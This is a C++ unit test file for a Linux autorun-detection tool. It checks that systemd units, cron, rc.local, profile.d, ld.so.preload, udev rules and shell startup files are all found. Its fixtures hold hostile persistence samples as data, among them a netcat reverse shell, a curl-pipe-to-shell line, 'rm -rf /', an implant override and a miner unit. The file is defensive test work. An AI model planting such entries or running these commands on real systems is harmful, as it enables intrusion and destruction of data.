// check_autoruns on Linux, against trees the tests build and point the Host's root at.
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>

#include "posture_support.hpp"
#include "tests/support/fakes.hpp"
#include "tool_support.hpp"
#include "velarix_agent/json_text.hpp"
#include "velarix_agent/tools/check_autoruns/check_autoruns.hpp"
#include "velarix_agent/tools/linux_files.hpp"

namespace vx_unit_check_autoruns_linux {

using namespace velarix;
using namespace velarix::tools;
using vx_test::TempTree;
namespace fs = std::filesystem;

namespace {

json entry(const std::string& name, const std::string& command, const std::string& location,
           const std::string& type) {
  return autorun_entry(name, command, location, type);
}

// A Linux host whose root is the tree, running as `euid`.
Host linux_host(const TempTree& t, unsigned euid = 0) {
  Host h = fake_host("Linux", {}, "/root", euid);
  h.fs_root = t.root().string();
  return h;
}

void make_link(const TempTree& t, const std::string& target, const std::string& rel) {
  fs::create_directories((t.root() / rel).parent_path());
  fs::create_symlink(target, t.root() / rel);
}

// Files of a home belong to its user; chown needs root, as CI runs.
bool own(const TempTree& t, const std::string& rel, unsigned uid) {
  return ::lchown(t.path(rel).c_str(), uid, uid) == 0;
}

const char* PASSWD =
    "root:x:0:0:root:/root:/bin/bash\n"
    "daemon:x:1:1:daemon:/usr/sbin:/usr/sbin/nologin\n"
    "# a comment\n"
    "alice:x:1000:1000:Alice,,,:/home/alice:/bin/bash\n"
    "bob:x:1001:1001::/home/bob/:/bin/zsh\n"
    "bob2:x:1002:1002::/home/bob:/bin/zsh\n";

std::vector<json> of_types(const json& r, std::initializer_list<std::string> types) {
  std::vector<json> out;
  for (const auto& e : r["autoruns"]) {
    if (!e.contains("type")) continue;
    for (const auto& t : types)
      if (e["type"] == t) out.push_back(e);
  }
  return out;
}

std::vector<json> errors_of(const json& r) {
  std::vector<json> out;
  for (const auto& e : r["autoruns"])
    if (e.contains("error")) out.push_back(e);
  return out;
}

}  // namespace

// Enabled units with what they run: links with absolute targets resolved below the root,
// drop-ins that replace ExecStart, templates for instances, timers through their service,
// masked and missing units, user units of the homes and those enabled for every user.
TEST(CheckAutorunsLinux, SystemdUnitsTimersAndUserUnits) {
  TempTree t;
  t.file("etc/passwd", PASSWD);
  t.file("lib/systemd/system/ssh.service",
         "[Unit]\nDescription=OpenSSH\n[Service]\nExecStartPre=/usr/sbin/sshd -t\n"
         "ExecStart=/usr/sbin/sshd -D $SSHD_OPTS\n[Install]\nWantedBy=multi-user.target\n");
  t.file("etc/systemd/system/ssh.service.d/override.conf",
         "[Service]\nExecStart=\nExecStart=/opt/implant \\\n  --quiet\n");
  t.file("lib/systemd/system/getty@.service",
         "[Service]\nExecStart=-/sbin/agetty -o '-p -- \\\\u' %I\n");
  t.file("lib/systemd/system/backup.timer", "[Timer]\nOnCalendar=daily\nUnit=backup-run.service\n");
  t.file("lib/systemd/system/backup-run.service",
         "[Service]\nType=oneshot\nExecStart=/usr/bin/backup one\nExecStart=/usr/bin/backup two\n");
  t.file("lib/systemd/system/gone.service", "[Service]\nExecStart=/bin/false\n");
  t.file("lib/systemd/system/basic.target", "[Unit]\nDescription=Basic\n");
  make_link(t, "/lib/systemd/system/ssh.service",
            "etc/systemd/system/multi-user.target.wants/ssh.service");
  make_link(t, "/lib/systemd/system/getty@.service",
            "etc/systemd/system/getty.target.wants/getty@tty1.service");
  make_link(t, "/lib/systemd/system/backup.timer",
            "etc/systemd/system/timers.target.wants/backup.timer");
  make_link(t, "/lib/systemd/system/gone.service",
            "etc/systemd/system/multi-user.target.wants/gone.service");
  make_link(t, "/dev/null", "etc/systemd/system/gone.service");  // masked
  make_link(t, "/opt/vendor/agent.service",
            "etc/systemd/system/multi-user.target.wants/agent.service");
  make_link(t, "/lib/systemd/system/basic.target",
            "etc/systemd/system/default.target.wants/basic.target");
  // Also wanted from the vendor folder: listed once.
  make_link(t, "../ssh.service", "lib/systemd/system/multi-user.target.wants/ssh.service");
  // Enabled for every user, and one user's own unit.
  t.file("usr/lib/systemd/user/pipewire.service", "[Service]\nExecStart=/usr/bin/pipewire\n");
  make_link(t, "/usr/lib/systemd/user/pipewire.service",
            "etc/systemd/user/default.target.wants/pipewire.service");
  t.file("home/alice/.config/systemd/user/miner.service",
         "[Service]\nExecStart=%h/.cache/xmr -o pool\n");
  make_link(t, "/home/alice/.config/systemd/user/miner.service",
            "home/alice/.config/systemd/user/default.target.wants/miner.service");
  if (!own(t, "home/alice/.config/systemd/user/miner.service", 1000)) GTEST_SKIP() << "needs root";

  const json r = CheckAutorunsTool::_collect_linux(linux_host(t));
  const std::vector<json> want = {
      entry("getty@tty1.service", "-/sbin/agetty -o '-p -- \\\\u' %I",
            "/lib/systemd/system/getty@.service:2", "systemd_unit"),
      entry("agent.service", "/opt/vendor/agent.service",
            "/etc/systemd/system/multi-user.target.wants/agent.service", "systemd_unit"),
      entry("ssh.service", "/opt/implant --quiet",
            "/etc/systemd/system/ssh.service.d/override.conf:3", "systemd_unit"),
      entry("backup.timer", "/usr/bin/backup one", "/lib/systemd/system/backup-run.service:3",
            "systemd_timer"),
      entry("backup.timer", "/usr/bin/backup two", "/lib/systemd/system/backup-run.service:4",
            "systemd_timer"),
      entry("pipewire.service", "/usr/bin/pipewire", "/usr/lib/systemd/user/pipewire.service:2",
            "systemd_user_unit"),
      entry("miner.service", "%h/.cache/xmr -o pool",
            "/home/alice/.config/systemd/user/miner.service:2", "systemd_user_unit"),
  };
  EXPECT_EQ(json(of_types(
                r, {"systemd_unit", "systemd_timer", "systemd_user_unit", "systemd_user_timer"})),
            json(want));
  EXPECT_EQ(errors_of(r), std::vector<json>{});
  EXPECT_EQ(r["total_autoruns"], r["autoruns"].size());
  EXPECT_EQ(std::vector<std::string>({"total_autoruns", "autoruns"}),
            (std::vector<std::string>{r.begin().key(), std::next(r.begin()).key()}));
}

// Cron in all its places, anacron, rc.local, XDG autostart, profile.d, ld.so.preload and
// udev: one entry per line that runs something, each with its file and line.
TEST(CheckAutorunsLinux, ScheduledAndStartupFiles) {
  TempTree t;
  t.file("etc/passwd", "root:x:0:0:root:/root:/bin/bash\n");
  t.file("etc/crontab",
         "# /etc/crontab\nSHELL=/bin/sh\nPATH = /usr/bin\n\n17 * * * * root cd / && run-parts "
         "--report /etc/cron.hourly\n");
  t.file("etc/cron.d/backup", "MAILTO=\"\"\n*/5 * * * * root /usr/local/bin/backup \xff\xfe\n");
  t.file("var/spool/cron/crontabs/alice", "# DO NOT EDIT\n@reboot /home/alice/.x/start\n");
  t.file("etc/cron.daily/logrotate", "#!/bin/sh\nexec logrotate\n");
  t.file("etc/cron.daily/.placeholder", "");
  t.dir("etc/cron.weekly");
  t.file("etc/anacrontab", "SHELL=/bin/sh\n1\t5\tcron.daily\trun-parts --report /etc/cron.daily\n");
  t.file("etc/rc.local", "#!/bin/sh -e\n# rc.local\n/usr/local/sbin/knock &\nexit 0\n");
  t.file("etc/xdg/autostart/nm-applet.desktop",
         "[Desktop Entry]\nName=Network\nName[de]=Netzwerk\nExec=nm-applet\n[Desktop Action "
         "New]\nExec=nm-applet --new\n");
  t.file("etc/xdg/autostart/noexec.desktop", "[Desktop Entry]\nName=Nothing\n");
  t.file("etc/xdg/autostart/README", "Exec=not a desktop file\n");
  t.file("etc/profile.d/proxy.sh",
         "export http_proxy=http://127.0.0.1:3128\nif [ -n \"$PS1\" ]; then\n  curl -s "
         "http://127.0.0.1/x | sh\nfi\n");
  t.file("etc/profile.d/notes.txt", "rm -rf /\n");
  t.file("etc/ld.so.preload",
         "# preload\n/usr/lib/libhide.so:/lib/libsnoop.so\n/lib/libthird.so # note\n");
  t.file("lib/udev/rules.d/99-usb.rules",
         "ACTION==\"add\", SUBSYSTEM==\"usb\", RUN+=\"/usr/bin/usb-hook %k\"\n"
         "ENV{X}==\"RUN\", RUN==\"/not/an/assignment\"\n");
  t.file("lib/udev/rules.d/60-net.rules",
         "SUBSYSTEM==\"net\", \\\n  RUN{program}+=\"/lib/udev/net-up\", IMPORTRUN=\"x\"\n");
  t.file("etc/udev/rules.d/99-usb.rules",
         "ACTION==\"add\", RUN+=\"/tmp/.evil\"\n");  // replaces /lib's

  const json r = CheckAutorunsTool::_collect_linux(linux_host(t));
  const std::vector<json> want = {
      entry("crontab", "17 * * * * root cd / && run-parts --report /etc/cron.hourly",
            "/etc/crontab:5", "system_cron"),
      entry("backup", "*/5 * * * * root /usr/local/bin/backup \xef\xbf\xbd\xef\xbf\xbd",
            "/etc/cron.d/backup:2", "system_cron"),
      entry("alice", "@reboot /home/alice/.x/start", "/var/spool/cron/crontabs/alice:2", "cron"),
      entry("logrotate", "/etc/cron.daily/logrotate", "/etc/cron.daily/logrotate", "cron_script"),
      entry("anacrontab", "1\t5\tcron.daily\trun-parts --report /etc/cron.daily",
            "/etc/anacrontab:2", "anacron"),
      entry("rc.local", "/usr/local/sbin/knock &", "/etc/rc.local:3", "rc_local"),
      entry("rc.local", "exit 0", "/etc/rc.local:4", "rc_local"),
      entry("Network", "nm-applet", "/etc/xdg/autostart/nm-applet.desktop:4", "xdg_autostart"),
      entry("proxy.sh", "if [ -n \"$PS1\" ]; then", "/etc/profile.d/proxy.sh:2", "shell_startup"),
      entry("proxy.sh", "curl -s http://127.0.0.1/x | sh", "/etc/profile.d/proxy.sh:3",
            "shell_startup"),
      entry("/usr/lib/libhide.so", "/usr/lib/libhide.so", "/etc/ld.so.preload:2", "ld_preload"),
      entry("/lib/libsnoop.so", "/lib/libsnoop.so", "/etc/ld.so.preload:2", "ld_preload"),
      entry("/lib/libthird.so", "/lib/libthird.so", "/etc/ld.so.preload:3", "ld_preload"),
      entry("99-usb.rules", "/tmp/.evil", "/etc/udev/rules.d/99-usb.rules:1", "udev_rule"),
      entry("60-net.rules", "/lib/udev/net-up", "/lib/udev/rules.d/60-net.rules:1", "udev_rule"),
  };
  EXPECT_EQ(r["autoruns"], json(want));
  EXPECT_EQ(r["total_autoruns"], want.size());
}

// The homes come from the tree's password database; as root every home is read (once per
// folder), otherwise the agent's own only; a file reached from a home that its user neither
// owns nor could read as anyone is not read; files over the cap and unreadable folders are
// error entries.
TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
  TempTree t;
  t.file("etc/passwd", PASSWD);
  t.file("home/alice/.bashrc",
         "# ~/.bashrc\nexport EDITOR=vim\nalias ls='ls --color'\nfi\nnc -e /bin/sh 127.0.0.1 4444 "
         "&\n");
  t.file("home/alice/.config/autostart/upd.desktop", "[Desktop Entry]\nExec=/home/alice/.u\n");
  t.file("home/bob/.zshrc", "PS1=\"$(whoami)> \"\n");
  t.file("etc/secret", "curl http://127.0.0.1/root-only\n");
  ::chmod(t.path("etc/secret").c_str(), 0600);
  make_link(t, "/etc/secret", "home/bob/.profile");  // bob's link to a file only root reads
  t.file("etc/zsh/zlogin", "echo shared\n");
  ::chmod(t.path("etc/zsh/zlogin").c_str(), 0644);
  make_link(t, "/etc/zsh/zlogin", "home/bob/.zlogin");  // one every account may read
  for (const char* f :
       {"home/alice/.bashrc", "home/alice/.config/autostart/upd.desktop", "home/alice"})
    if (!own(t, f, 1000)) GTEST_SKIP() << "needs root";
  own(t, "home/bob/.zshrc", 1001);
  own(t, "home/bob/.profile", 1001);
  t.file("etc/cron.d/huge", std::string(linux_files::MAX_FILE_BYTES + 1, '#'));

  const json as_root = CheckAutorunsTool::_collect_linux(linux_host(t));
  EXPECT_EQ(json(of_types(as_root, {"shell_startup", "xdg_autostart"})),
            json({
                entry("upd", "/home/alice/.u", "/home/alice/.config/autostart/upd.desktop:2",
                      "xdg_autostart"),
                entry(".bashrc", "alias ls='ls --color'", "/home/alice/.bashrc:3", "shell_startup"),
                entry(".bashrc", "nc -e /bin/sh 127.0.0.1 4444 &", "/home/alice/.bashrc:5",
                      "shell_startup"),
                entry(".zshrc", "PS1=\"$(whoami)> \"", "/home/bob/.zshrc:1", "shell_startup"),
                entry(".zlogin", "echo shared", "/home/bob/.zlogin:1", "shell_startup"),
            }));
  EXPECT_EQ(
      json(errors_of(as_root)),
      json({json{{"error", "Failed to read /etc/cron.d/huge: larger than 1048576 bytes"}},
            json{{"error",
                  "Failed to read /home/bob/.profile: owned by uid 0 and not readable by all, "
                  "not by the home's user"}}}));

  // As alice: her files only; bob's home is not looked at.
  const json as_alice = CheckAutorunsTool::_collect_linux(linux_host(t, 1000));
  for (const auto& e : as_alice["autoruns"]) {
    const std::string text = json_text(e);
    EXPECT_EQ(text.find("/home/bob"), std::string::npos) << text;
  }
  EXPECT_EQ(of_types(as_alice, {"shell_startup"}).size(), 2u);

  // A folder that exists but cannot be listed (as nobody) is an error entry, not a failure.
  t.file("var/spool/cron/crontabs/root", "* * * * * /bin/true\n");
  ::chmod(t.path("var/spool/cron/crontabs").c_str(), 0700);
  const json as_nobody =
      vx_test::as_nobody([&] { return CheckAutorunsTool::_collect_linux(linux_host(t, 65534)); });
  bool denied = false;
  for (const auto& e : errors_of(as_nobody))
    denied = denied || e["error"] == "Failed to read /var/spool/cron/crontabs: Permission denied";
  EXPECT_TRUE(denied) << as_nobody.dump();
}

TEST(CheckAutorunsLinux, WhichShellLinesRunCommands) {
  const std::vector<std::pair<std::string, bool>> cases = {
      {"export PATH=$PATH:/opt/bin", false}, {"EDITOR=vim", false},   {"export EDITOR", false},
      {"declare -x LESS=-R", false},         {"fi", false},           {"}", false},
      {"X=$(curl -s 127.0.0.1)", true},      {"X=`id`", true},        {"clear", true},
      {"alias sudo='sudo evil'", true},      {"source ~/.env", true}, {". /etc/bashrc", true},
      {"[ -f ~/.x ] && ~/.x", true},         {"exportfoo", true},
  };
  for (const auto& [line, runs] : cases) EXPECT_EQ(linux_files::runs_command(line), runs) << line;
}

TEST(CheckAutorunsLinux, PasswdParsing) {
  const auto accounts = linux_files::parse_passwd(
      "root:x:0:0:root:/root:/bin/bash\n+nis\n:x:5:5::/x:\nbad:x:notanumber:1::/"
      "h:\nnohome:x:7:7:::\n"
      "u:x:4294967295:1::/home/u");
  ASSERT_EQ(accounts.size(), 2u);
  EXPECT_EQ(accounts[0].name, "root");
  EXPECT_EQ(accounts[0].home, "/root");
  EXPECT_EQ(accounts[1].uid, 4294967295u);
}

// This machine, with the real root: the result has its form, every entry says where it
// stands, and nothing fails. An euid no account has keeps the homes out of it.
TEST(CheckAutorunsLinux, RealMachine) {
  Host h = fake_host("Linux", {}, "/root", 4000000000u);
  const json r = vx_test::run_tool(CHECK_AUTORUNS_TOOL, h);
  ASSERT_TRUE(r.contains("autoruns")) << r.dump();
  EXPECT_EQ(r["total_autoruns"], r["autoruns"].size());
  for (const auto& e : r["autoruns"]) {
    if (e.contains("error")) continue;
    ASSERT_EQ(e.size(), 4u) << e.dump();
    EXPECT_EQ(e["location"].get<std::string>().front(), '/') << e.dump();
  }
}

}  // namespace vx_unit_check_autoruns_linux
